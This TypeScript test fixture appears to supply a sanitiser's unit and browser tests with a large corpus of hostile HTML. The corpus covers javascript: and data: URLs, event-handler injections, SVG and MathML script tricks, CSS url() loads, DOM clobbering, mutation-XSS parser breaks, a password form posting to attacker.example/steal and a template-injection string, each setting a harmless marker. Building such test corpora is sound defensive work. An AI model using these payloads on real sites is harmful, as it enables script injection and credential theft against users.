/**
 * Hostile server HTML and texts: each entry is [name, text]. A payload that runs sets
 * `window.__xss` (or `top.__xss`); a resource it should never load is on `attacker.example`.
 * Shared by the sanitiser's unit tests and the browser journey.
 */

export const xssMarker = '__xss';
export const attackerHost = 'attacker.example';

const run = 'top.__xss=1';
const evil = `https://${attackerHost}`;

/** Addresses that run script or show markup when followed or loaded. */
const scriptUrls: [string, string][] = [
  ['javascript', `javascript:${run}`],
  ['javascript, mixed case and blanks', ` \t JaVaScRiPt:${run}`],
  ['javascript, tab entity inside', `java&#x09;script:${run}`],
  ['javascript, decimal entities', `&#106;&#97;vascript:${run}`],
  ['javascript, colon entity', `javascript&colon;${run}`],
  ['javascript, newline inside', `java\nscript:${run}`],
  ['data html', `data:text/html,<script>${run}</script>`],
  ['data svg', `data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9InRvcC5fX3hzcz0xIi8+`],
  ['vbscript', 'vbscript:msgbox(1)'],
];

/** Every attribute that takes an address, on the element that reads it. */
const urlAttributes: [string, (url: string) => string][] = [
  ['a href', (u) => `<a href="${u}">link</a>`],
  ['img src', (u) => `<img src="${u}" alt="p">`],
  ['video src', (u) => `<video src="${u}"></video>`],
  ['video poster', (u) => `<video poster="${u}"></video>`],
  ['source src', (u) => `<video><source src="${u}"></video>`],
  ['iframe src', (u) => `<iframe src="${u}"></iframe>`],
  ['form action', (u) => `<form action="${u}"><button>go</button></form>`],
  ['button formaction', (u) => `<button formaction="${u}">go</button>`],
  ['object data', (u) => `<object data="${u}"></object>`],
  ['embed src', (u) => `<embed src="${u}">`],
  ['svg a xlink:href', (u) => `<svg><a xlink:href="${u}"><text y="9">x</text></a></svg>`],
  ['svg image href', (u) => `<svg><image href="${u}"/></svg>`],
  ['math href', (u) => `<math href="${u}"><mi>x</mi></math>`],
  ['blockquote cite', (u) => `<blockquote cite="${u}">q</blockquote>`],
  ['area href', (u) => `<map name="m"><area href="${u}" shape="rect" coords="0,0,9,9"></map>`],
  ['input src', (u) => `<input type="image" src="${u}">`],
];

const urlCases: [string, string][] = urlAttributes.flatMap(([where, make]) =>
  scriptUrls
    .filter((_, i) => i < 3 || i >= 6 || where === 'a href' || where === 'img src')
    .map(([kind, url]): [string, string] => [`${where}: ${kind}`, make(url)]),
);

const handlers: [string, string][] = [
  ['img onerror', `<img src=x onerror="${run}">`],
  ['img onerror, no quotes', `<img src=x onerror=${run}>`],
  ['img onerror, slash for blank', `<img/src=x/onerror=${run}>`],
  ['img onerror, tab and newline', `<img\tsrc=x\nonerror=\t${run}>`],
  ['img onerror, form feed', `<img\fsrc=x\fonerror=${run}>`],
  ['img onerror, odd casing', `<IMG SRC=x OnErRoR=${run}>`],
  ['img onerror, entity-encoded code', `<img src=x onerror="&#116;op.__xss=1">`],
  ['img onerror, backticks', `<img src=x onerror=\`${run}\`>`],
  ['img onerror, duplicate src', `<img src="x" src="y" onerror="${run}">`],
  ['img onerror after a quote break', `<img src="x"onerror="${run}">`],
  [
    'img onload of a real picture',
    `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onload="${run}">`,
  ],
  ['img with srcset', `<img src=x srcset="${evil}/s.png 1x" onerror="${run}">`],
  ['img with longdesc', `<img src=x longdesc="${evil}/l">`],
  ['body onload', `<body onload="${run}">`],
  ['svg onload', `<svg onload="${run}"></svg>`],
  ['svg/onload', `<svg/onload=${run}>`],
  ['details ontoggle', `<details open ontoggle="${run}"><summary>s</summary></details>`],
  ['video onerror', `<video src=x onerror="${run}"></video>`],
  ['video source onerror', `<video><source onerror="${run}"></video>`],
  ['audio onerror', `<audio src=x onerror="${run}"></audio>`],
  ['input autofocus onfocus', `<input autofocus onfocus="${run}">`],
  ['select autofocus onfocus', `<select autofocus onfocus="${run}"></select>`],
  ['textarea autofocus onfocus', `<textarea autofocus onfocus="${run}"></textarea>`],
  ['div tabindex onfocus', `<div tabindex=1 id=f onfocus="${run}" autofocus>f</div>`],
  ['marquee onstart', `<marquee onstart="${run}">m</marquee>`],
  ['p onmouseover', `<p onmouseover="${run}">hover</p>`],
  ['p onpointerenter', `<p onpointerenter="${run}">pointer</p>`],
  ['a onclick', `<a href="https://shop.example/" onclick="${run}">tap</a>`],
  ['a with target', `<a href="https://shop.example/" target="_top">tap</a>`],
  ['td onclick', `<table><tr><td onclick="${run}">c</td></tr></table>`],
  [
    'span onanimationstart',
    `<style>@keyframes k{}</style><span style="animation-name:k" onanimationstart="${run}">a</span>`,
  ],
  ['div ontransitionend', `<div style="transition:color 1s" ontransitionend="${run}">t</div>`],
  ['object onerror', `<object data=x onerror="${run}"></object>`],
  ['iframe onload', `<iframe onload="${run}"></iframe>`],
  ['handler on a closing tag', `<p>x</p onclick="${run}">`],
  ['handler name with a null', `<img src=x on\u0000error="${run}">`],
  ['handler after a slash', `<img src=x /onerror="${run}">`],
];

const elements: [string, string][] = [
  ['script', `<script>${run}</script><p>text</p>`],
  ['script, odd casing', `<ScRiPt>${run}</sCrIpT>`],
  ['script with src', `<script src="${evil}/x.js"></script>`],
  ['script split by a null', `<scr\u0000ipt>${run}</script>`],
  ['script inside a comment trick', `<!--<script>--><script>${run}</script>-->`],
  ['script in a processing instruction', `<?xml-stylesheet href="${evil}/x"?><p>x</p>`],
  ['unclosed script', `<script>${run}`],
  ['script in CDATA', `<![CDATA[<script>${run}</script>]]>`],
  ['svg script', `<svg><script>${run}</script></svg>`],
  ['svg script with href', `<svg><script href="${evil}/x.js"/></svg>`],
  [
    'svg animate of href',
    `<svg><a><animate attributeName="href" values="javascript:${run}"/><text y="9">x</text></a></svg>`,
  ],
  [
    'svg set of href',
    `<svg><a><set attributeName="href" to="javascript:${run}"/><text y="9">x</text></a></svg>`,
  ],
  ['svg animate onbegin', `<svg><animate onbegin="${run}" attributeName="x" dur="1s"/></svg>`],
  ['svg foreignObject', `<svg><foreignObject><img src=x onerror="${run}"></foreignObject></svg>`],
  ['svg use of an outside file', `<svg><use href="${evil}/s.svg#x"/></svg>`],
  ['svg feImage', `<svg><filter><feImage href="${evil}/f.png"/></filter></svg>`],
  [
    'math maction',
    `<math><maction actiontype="statusline" xlink:href="javascript:${run}">x</maction></math>`,
  ],
  ['iframe', `<iframe src="${evil}/"></iframe>`],
  ['iframe srcdoc', `<iframe srcdoc="<script>parent.__xss=1</script>"></iframe>`],
  [
    'iframe srcdoc, entities',
    `<iframe srcdoc="&lt;img src=x onerror=parent.__xss=1&gt;"></iframe>`,
  ],
  ['srcdoc on an allowed element', `<div srcdoc="<script>${run}</script>">d</div>`],
  ['frameset', `<frameset><frame src="${evil}/"></frameset>`],
  ['object', `<object data="${evil}/x"></object>`],
  ['embed', `<embed src="${evil}/y">`],
  ['applet', `<applet code="x" codebase="${evil}/"></applet>`],
  [
    'form with password',
    `<form action="${evil}/steal"><input name="password"><button>Go</button></form>`,
  ],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=${evil}/">`],
  ['meta refresh to javascript', `<meta http-equiv="refresh" content="0;url=javascript:${run}">`],
  ['meta csp downgrade', `<meta http-equiv="Content-Security-Policy" content="default-src *">`],
  ['base', `<base href="${evil}/">`],
  ['base with target', `<base target="_top" href="javascript:${run}//">`],
  ['stylesheet link', `<link rel="stylesheet" href="${evil}/x.css">`],
  ['preload link', `<link rel="preload" as="image" href="${evil}/p.png">`],
  ['import link', `<link rel="import" href="${evil}/i.html">`],
  ['style element', '<style>body{display:none}</style>'],
  ['style with import', `<style>@import "${evil}/x.css";</style>`],
  ['style with a background', `<style>*{background:url(${evil}/b.png)}</style>`],
  ['template with script', `<template><script>${run}</script></template>`],
  ['template with handler', `<template><img src=x onerror="${run}"></template>`],
  ['portal', `<portal src="${evil}/"></portal>`],
  ['xmp', `<xmp><img src=x onerror="${run}"></xmp>`],
  ['plaintext', `<plaintext><img src=x onerror="${run}">`],
  ['isindex', `<isindex action="javascript:${run}" type=image>`],
  ['keygen autofocus', `<keygen autofocus onfocus="${run}">`],
  ['custom element with handler', `<x-widget onclick="${run}">c</x-widget>`],
  ['dialog open', `<dialog open onclose="${run}">d</dialog>`],
  ['video with a track', `<video><track src="${evil}/t.vtt"></video>`],
  ['picture source srcset', `<picture><source srcset="${evil}/p.png"><img src=x></picture>`],
];

const styles: [string, string][] = [
  ['style that covers the screen', '<div style="position:fixed;inset:0;z-index:99999">cover</div>'],
  ['style url()', `<p style="background:url(${evil}/t.png);color:red">p</p>`],
  ['style url() in background-color', `<p style="background-color:url(${evil}/t.png)">p</p>`],
  ['style image-set', `<p style="background-image:image-set('${evil}/t.png' 1x)">p</p>`],
  ['style escaped url', '<p style="background-image: u\\72l(javascript:x)">p</p>'],
  ['style comment inside url', `<p style="background:u/**/rl(${evil}/c.png)">p</p>`],
  ['style expression', `<p style="color: expression(${run})">p</p>`],
  ['style behavior', `<p style="behavior:url(${evil}/x.htc)">p</p>`],
  ['style -moz-binding', `<p style="-moz-binding:url(${evil}/x.xml#x)">p</p>`],
  ['style var()', `<p style="color:var(--x, url(${evil}/v.png))">p</p>`],
  [
    'style that breaks out of the attribute',
    `<p style="color:red&quot; onclick=&quot;${run}">p</p>`,
  ],
  ['body background', `<body background="${evil}/b.png">`],
  ['table background', `<table background="${evil}/t.png"><tr><td>x</td></tr></table>`],
];

const clobbering: [string, string][] = [
  [
    'id and name of globals',
    '<img name="cookie" id="preferences"><a id="location" name="x" href="https://a.example/">a</a>',
  ],
  ['form clobbering', '<form id="x"><input name="attributes"><input name="nodeName"></form>'],
  ['input clobbering', '<input id="__xss" value="1"><input name="parentNode">'],
  [
    'anchor collection clobbering',
    '<a id="cfg"></a><a id="cfg" name="url" href="javascript:top.__xss=1"></a>',
  ],
  [
    'image name of document functions',
    '<img name="getElementById"><img name="querySelector"><img name="body">',
  ],
  ['embed name', '<embed name="createElement"><object name="defaultView"></object>'],
  ['id of the app root', '<div id="root">r</div><div id="__pushStandIn">p</div>'],
  ['class names of the app', '<div class="page-stack__barrier">x</div>'],
];

const addresses: [string, string][] = [
  ['picture address given directly', `<img data-details-src="${evil}/d.png">`],
  ['picture address given directly, script', `<img data-details-src="javascript:${run}">`],
  ['protocol-relative picture', `<img src="//${attackerHost}/r.png">`],
  ['protocol-relative link', `<a href="//${attackerHost}/">a</a>`],
  ['backslash host', `<img src="http:\\\\${attackerHost}/b.png">`],
  ['plain http picture elsewhere', `<img src="http://${attackerHost}/h.png">`],
  ['plain http video elsewhere', `<video src="http://${attackerHost}/v.mp4"></video>`],
  ['picture on a private network', '<img src="https://192.168.0.1/p.png">'],
  ['picture on this device by number', '<img src="https://2130706433/p.png">'],
  [
    'address on an element that loads nothing',
    `<p src="${evil}/p" poster="javascript:${run}">p</p>`,
  ],
];

const mutation: [string, string][] = [
  [
    'noscript attribute break',
    `<noscript><p title="</noscript><img src=x onerror=${run}>"></noscript>`,
  ],
  ['noscript style break', `<noscript><style></noscript><img src=x onerror="${run}">`],
  ['style attribute break', `<style><img title="</style><img src=x onerror=${run}>"></style>`],
  ['title break', `<title><img title="</title><img src=x onerror=${run}>"></title>`],
  ['textarea break', `<textarea><img title="</textarea><img src=x onerror=${run}>"></textarea>`],
  ['iframe text break', `<iframe><img title="</iframe><img src=x onerror=${run}>"></iframe>`],
  ['noembed break', `<noembed><img title="</noembed><img src=x onerror=${run}>"></noembed>`],
  ['noframes break', `<noframes><img title="</noframes><img src=x onerror=${run}>"></noframes>`],
  ['xmp break', `<xmp><img title="</xmp><img src=x onerror=${run}>"></xmp>`],
  ['svg style', `<svg><style><img src=x onerror="${run}"></style></svg>`],
  ['svg style with a closing break', `<svg></p><style><a id="</style><img src=1 onerror=${run}>">`],
  [
    'math mtext table mglyph style',
    `<math><mtext><table><mglyph><style><img src=x onerror="${run}">`,
  ],
  [
    'math mtext table mglyph svg',
    `<math><mtext><table><mglyph><svg><mtext><style><path id="</style><img onerror=${run} src>">`,
  ],
  [
    'math mtext h1 mglyph',
    `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=${run}>"></style></h1>`,
  ],
  [
    'math annotation-xml',
    `<math><annotation-xml encoding="text/html"><style><img src=x onerror=${run}></style></annotation-xml></math>`,
  ],
  [
    'svg desc namespace jump',
    `<svg><desc><svg><style><img src=x onerror=${run}></style></svg></desc></svg>`,
  ],
  ['svg title html content', `<svg><title><img src=x onerror=${run}></title></svg>`],
  [
    'form nested in form',
    `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${run}>`,
  ],
  [
    'table with a form inside',
    `<table><form><tr><td><img src=x onerror=${run}></td></tr></form></table>`,
  ],
  ['select with a style', `<select><style><img src=x onerror=${run}></style></select>`],
  [
    'selectedcontent',
    `<select><button><selectedcontent></selectedcontent></button><option><img src=x onerror=${run}></option></select>`,
  ],
  ['comment with a closing break', `<!--><img src=x onerror=${run}>-->`],
  ['comment with a bang break', `<!-- --!><img src=x onerror=${run}> -->`],
  ['comment in an attribute', `<p title="<!--"><img src=x onerror=${run}>-->">`],
  ['unclosed attribute', `<p title="x><img src=x onerror=${run}>`],
  ['nested quotes', `<a title='"><img src=x onerror=${run}>' href="https://a.example/">a</a>`],
  ['broken nesting', `<b><i><img src=x onerror=${run}></b></i>`],
  ['malformed tag name', `<<img src=x onerror=${run}>>`],
  ['tag with a slash', `</img src=x onerror=${run}>`],
  ['double encoded', `&lt;img src=x onerror=${run}&gt;`],
  ['ruby and rt', `<ruby><rt><img src=x onerror=${run}></rt></ruby>`],
  ['pre and newline', `<pre>\n<img src=x onerror=${run}></pre>`],
  ['namespace prefix on html', `<html:img src=x onerror=${run}>`],
  ['xmlns attribute', `<p xmlns="http://www.w3.org/2000/svg"><script>${run}</script></p>`],
  ['svg in math in svg', `<svg><math><mi><svg><script>${run}</script></svg></mi></math></svg>`],
  [
    'mathml mi mglyph',
    `<math><mi><mglyph><svg><style><img src=x onerror=${run}></style></svg></mglyph></mi></math>`,
  ],
];

/** The whole corpus of hostile HTML for the product and offer details. */
export const hostileHtml: [string, string][] = [
  ...urlCases,
  ...handlers,
  ...elements,
  ...styles,
  ...clobbering,
  ...addresses,
  ...mutation,
];

/** A short text of the worst of it, for the names and messages shown as plain text. */
export const hostileText =
  `<img src=x onerror="${run}"><script>${run}</script><svg onload=${run}>` +
  `<a href="javascript:${run}">a</a><iframe src="${evil}/"></iframe>` +
  `<style>*{background:url(${evil}/b.png)}</style>{{constructor.constructor('${run}')()}}`;
